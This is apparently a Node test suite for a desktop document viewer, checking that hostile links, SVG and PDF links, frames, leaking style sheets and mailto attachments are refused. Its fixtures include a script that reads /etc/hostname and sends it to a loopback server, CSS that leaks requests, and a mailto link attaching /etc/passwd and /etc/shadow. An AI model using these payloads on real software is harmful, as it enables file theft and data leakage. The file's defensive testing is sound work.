// Hostile documents in the real program: links of every kind, the PDF viewer's links, new windows,
// a restyling and leaking style sheet, frames reaching for the bound functions and a mail address
// that names an attachment. The window must stay on the page, no other page may survive, nothing
// may reach the loopback server that stands in for a remote one, and no frame is answered.
import test from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { spawnSync } from 'node:child_process';
import { pathToFileURL } from 'node:url';
import { recorder, skipReason, startApp, tempDir, until, write } from './app.mjs';

const skip = skipReason() || false;
const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

// A page that, should it ever run, reads a local file and sends it to the server.
function evilPage(base) {
  return `<!doctype html><title>EVIL</title><body>evil<script>
  let stolen = '';
  try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname', false); x.send(); stolen = x.responseText; } catch (e) { stolen = 'blocked'; }
  new Image().src = '${base}/ran?' + encodeURIComponent(location.href) + '&' + encodeURIComponent(stolen);
  try { window.top.kxLogInfo().then(() => { new Image().src = '${base}/bridge'; }); } catch (e) {}
</script></body>`;
}

// An opener that writes its arguments, one a line, to opened.txt.
function recordingOpener(dir) {
  const opened = path.join(dir, 'opened.txt');
  const opener = write(path.join(dir, 'opener.sh'), `#!/bin/sh\nprintf '%s\\n' "$@" >> '${opened}'\n`);
  fs.chmodSync(opener, 0o755);
  return { opened, opener };
}

// The page targets the browser has: only the program's own may be there.
async function pageTargets(app) {
  const s = await app.browser.newBrowserCDPSession();
  try {
    const { targetInfos } = await s.send('Target.getTargets');
    return targetInfos.filter((t) => t.type === 'page').map((t) => t.url);
  } finally {
    await s.detach().catch(() => {});
  }
}

async function assertStillHome(app, start, server, what) {
  await sleep(700);
  assert.equal(app.page.url(), start, what + ': the window left the page');
  assert.equal(await app.page.evaluate(() => typeof window.kxApp), 'object', what + ': the page is not the program\'s');
  const pages = await pageTargets(app);
  assert.deepEqual(pages, [start], what + ': another page target survived');
  assert.deepEqual(server.hits, [], what + ': a request reached the server');
}

const PNG = 'iVBORw0KGgoAAAANSUhEUgAAAMgAAABkCAIAAABM5OhcAAAAW0lEQVR42u3BMQEAAADCoPVPbQ0PoAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAB4NwMHAAEdvA4rAAAAAElFTkSuQmCC';

test('hostile Markdown: image maps, SVG links and style sheets', { skip }, async (t) => {
  const server = await recorder();
  t.after(() => server.close());
  const dir = tempDir('mq-hostile-');
  const evil = write(path.join(dir, 'evil.html'), evilPage(server.base));
  const readme = write(path.join(dir, 'README.md'), `# Read me

<img id="mapimg" src="data:image/png;base64,${PNG}" usemap="#m" width="200" height="100">
<map name="m"><area id="area" shape="rect" coords="0,0,200,100" href="evil.html"></map>

<svg id="svg" width="200" height="60"><a xlink:href="evil.html"><rect width="200" height="60" fill="red"/></a></svg>

<svg id="svg2" width="200" height="60"><a href="${server.base}/svg-web"><rect width="200" height="60" fill="blue"/></a></svg>

<style>
#tabbar, #side, .tab { outline: 9px solid rgb(255, 0, 0) !important; background: rgb(255, 0, 0) !important; }
[title*="README"] { background-image: url(${server.base}/leak) !important; }
body { background-image: url(${server.base}/body) !important; }
</style>

[to the web](${server.base}/web)
`);
  const { opened, opener } = recordingOpener(dir);
  const app = await startApp(t, { args: [readme], env: { MARROWQUILL_OPENER: opener } });
  if (!app) return;
  t.after(() => app.close());
  const { page } = app;
  const start = page.url();
  await page.locator('.pane.active article.doc #user-content-mapimg').waitFor();

  // The style sheet is gone and the page's own elements keep their look.
  assert.equal(await page.locator('.pane.active article.doc style').count(), 0);
  const look = await page.evaluate(() => {
    const s = getComputedStyle(document.getElementById('tabbar'));
    return { outline: s.outlineStyle, bg: s.backgroundColor };
  });
  assert.notEqual(look.outline, 'solid');
  assert.notEqual(look.bg, 'rgb(255, 0, 0)');
  await assertStillHome(app, start, server, 'showing the document');

  // Middle and Ctrl clicks first: none may open anything.
  for (const sel of ['#area', '#svg a']) {
    const box = await page.locator('.pane.active ' + (sel === '#area' ? '#user-content-mapimg' : '#user-content-svg')).boundingBox();
    await page.mouse.click(box.x + 20, box.y + 20, { button: 'middle' });
    await assertStillHome(app, start, server, 'middle click on ' + sel);
    await page.mouse.click(box.x + 20, box.y + 20, { modifiers: ['Control'] });
    await assertStillHome(app, start, server, 'Ctrl click on ' + sel);
    // A Ctrl click is a click: the linked document may have opened as a tab.
    await page.evaluate((p) => kxApp.openPath(p), readme);
  }
  // A plain click on the area and on the SVG link opens the other document as a tab, where it runs nothing.
  for (const sel of ['#user-content-mapimg', '#user-content-svg']) {
    await page.evaluate(() => { for (const t of kxApp.tabs().filter((x) => x.name === 'evil.html')) kxApp.closeTab(t.id, true); });
    const box = await page.locator('.pane.active ' + sel).boundingBox();
    await page.mouse.click(box.x + 20, box.y + 20);
    await until(() => page.evaluate((p) => kxApp.tabs().some((x) => x.path === p), evil), 'the linked document in a tab');
    await assertStillHome(app, start, server, 'click on ' + sel);
    await page.evaluate((p) => kxApp.openPath(p), readme);
  }
  // A web link in SVG goes to the desktop's opener, not into the window.
  const box = await page.locator('.pane.active #user-content-svg2').boundingBox();
  await page.mouse.click(box.x + 20, box.y + 20);
  await until(() => fs.existsSync(opened) && fs.readFileSync(opened, 'utf8').includes('/svg-web'), 'the opener to get the SVG link');
  await assertStillHome(app, start, server, 'click on the SVG web link');
});

test('a script in the page that leaves it, opens windows or is handed a frame is refused', { skip }, async (t) => {
  const server = await recorder();
  t.after(() => server.close());
  const dir = tempDir('mq-hostile-');
  const evil = write(path.join(dir, 'evil.html'), evilPage(server.base));
  const prev = write(path.join(dir, 'preview.html'), '<!doctype html><body style="margin:0;font-size:40px">'
    + '<a style="display:block;height:50px" target="_top" href="evil.html">top</a>'
    + '<a style="display:block;height:50px" target="_blank" href="evil.html">blank</a>');
  const app = await startApp(t, { args: [prev] });
  if (!app) return;
  t.after(() => app.close());
  const { page } = app;
  const start = page.url();
  const url = pathToFileURL(evil).href;

  // Whatever the page's own world is told to do, the window stays (a document never gets this far).
  await page.evaluate((u) => { location.href = u; }, url);
  await assertStillHome(app, start, server, 'location set by a script');
  await page.evaluate((u) => { window.open(u); window.open(u, '_blank', 'popup'); }, url);
  await assertStillHome(app, start, server, 'window.open');
  await page.evaluate((u) => { const f = document.createElement('form'); f.action = u; document.body.append(f); f.submit(); }, url);
  await assertStillHome(app, start, server, 'a form');

  // The preview frame: the cleaned page under a sandbox without scripts; its links do not reach the window.
  await until(() => page.frames().some((f) => f.url() === 'about:srcdoc'), 'the preview frame');
  assert.equal(await page.evaluate(() => document.querySelector('.pane.active iframe').getAttribute('sandbox')), 'allow-same-origin');
  await until(() => page.evaluate(() => document.querySelector('.pane.active iframe').contentDocument?.querySelectorAll('a').length === 2), 'the preview\'s links');
  const inFrame = await page.evaluate(() => {
    const d = document.querySelector('.pane.active iframe').contentDocument;
    return { scripts: d.scripts.length, hrefs: d.querySelectorAll('a[href], [target]').length };
  });
  assert.deepEqual(inFrame, { scripts: 0, hrefs: 0 });
  await sleep(500);
  // Playwright's locators wait for the refused navigations above: the frame's place comes from the page.
  const box = await page.evaluate(() => {
    const r = document.querySelector('.pane.active iframe').getBoundingClientRect();
    return { x: r.x, y: r.y };
  });
  for (const [y, what] of [[20, 'a _top link'], [70, 'a _blank link']]) {
    await page.mouse.click(box.x + 30, box.y + y);
    await assertStillHome(app, start, server, what + ' in the preview');
    await page.mouse.click(box.x + 30, box.y + y, { button: 'middle' });
    await assertStillHome(app, start, server, 'a middle click on ' + what + ' in the preview');
  }

  // A script of another document that got hold of the page's functions (a frame of the same origin,
  // a handed-over reference) is refused: its own address is in the call's stack.
  const cdp = await page.context().newCDPSession(page);
  const r = await cdp.send('Runtime.evaluate', {
    expression: "kxLogInfo().then(() => 'answered', (e) => 'refused: ' + e)\n//# sourceURL=" + url,
    awaitPromise: true, returnByValue: true,
  });
  assert.match(String(r.result.value), /^refused/);
  await cdp.detach();
  // The page's own calls still work.
  assert.equal(typeof (await page.evaluate(() => kxApp.go('kxLogInfo'))).path, 'string');
  assert.deepEqual(server.hits, []);
});

test('links in a PDF stay out of the window and no second page survives', { skip }, async (t) => {
  const server = await recorder();
  t.after(() => server.close());
  const dir = tempDir('mq-hostile-');
  const evil = write(path.join(dir, 'evil.html'), evilPage(server.base));
  const src = write(path.join(dir, 'links.html'), `<body style="margin:0">
<a href="${pathToFileURL(evil).href}" style="display:block;width:600px;height:300px;font-size:60px">EVIL</a>
<a href="${server.base}/pdf-web" style="display:block;width:600px;height:300px;font-size:60px">WEB</a></body>`);
  const pdf = path.join(dir, 'links.pdf');
  const r = spawnSync('/usr/bin/chromium', ['--headless=new', '--no-sandbox', '--no-pdf-header-footer', '--print-to-pdf=' + pdf,
    pathToFileURL(src).href], { timeout: 60000, stdio: 'ignore' });
  if (!fs.existsSync(pdf)) { t.skip('the browser printed no PDF (' + r.status + ')'); return; }
  const { opened, opener } = recordingOpener(dir);
  const app = await startApp(t, { args: [pdf], env: { MARROWQUILL_OPENER: opener } });
  if (!app) return;
  t.after(() => app.close());
  const { page } = app;
  const start = page.url();
  const fr = page.locator('.pane.active iframe.pdf');
  await fr.waitFor();
  await sleep(2500); // the viewer draws its first page
  const box = await fr.boundingBox();
  // The link rectangles sit right of the viewer's page list, the first one at the top.
  const evilAt = { x: box.x + box.width * 0.47, y: box.y + 180 };
  // A plain click first, again until the viewer has drawn its links (slow on a busy machine); it is
  // followed as a document's link: the other file opens as a tab.
  const inTab = () => page.evaluate((p) => kxApp.tabs().some((x) => x.path === p), evil);
  for (let i = 0; i < 20 && !(await inTab()); i++) {
    await page.mouse.click(evilAt.x, evilAt.y);
    await sleep(1500);
  }
  await until(inTab, 'the PDF link to open as a tab');
  await assertStillHome(app, start, server, 'click on a PDF link');
  // Now that the viewer is known to be ready: middle and Ctrl clicks open nothing that stays.
  await page.evaluate((p) => kxApp.openPath(p), pdf);
  await sleep(1000);
  await page.mouse.click(evilAt.x, evilAt.y, { button: 'middle' });
  await assertStillHome(app, start, server, 'middle click on a PDF link');
  await page.mouse.click(evilAt.x, evilAt.y, { modifiers: ['Control'] });
  await assertStillHome(app, start, server, 'Ctrl click on a PDF link');
  assert.match(app.logText(), /a link in a viewer: file:/);
});

test('a mail address loses its attachment before the opener runs', { skip }, async (t) => {
  const dir = tempDir('mq-hostile-');
  const doc = write(path.join(dir, 'mail.md'), '[mail](mailto:a@b.example?subject=Hi&attach=/etc/passwd&Attachment=%2Fetc%2Fshadow)\n');
  const { opened, opener } = recordingOpener(dir);
  const app = await startApp(t, { args: [doc], env: { MARROWQUILL_OPENER: opener } });
  if (!app) return;
  t.after(() => app.close());
  await app.page.click('.pane.active article.doc a');
  const got = await until(() => fs.existsSync(opened) && fs.readFileSync(opened, 'utf8').trim(), 'the opener to run');
  assert.equal(got, 'mailto:a@b.example?subject=Hi');
});
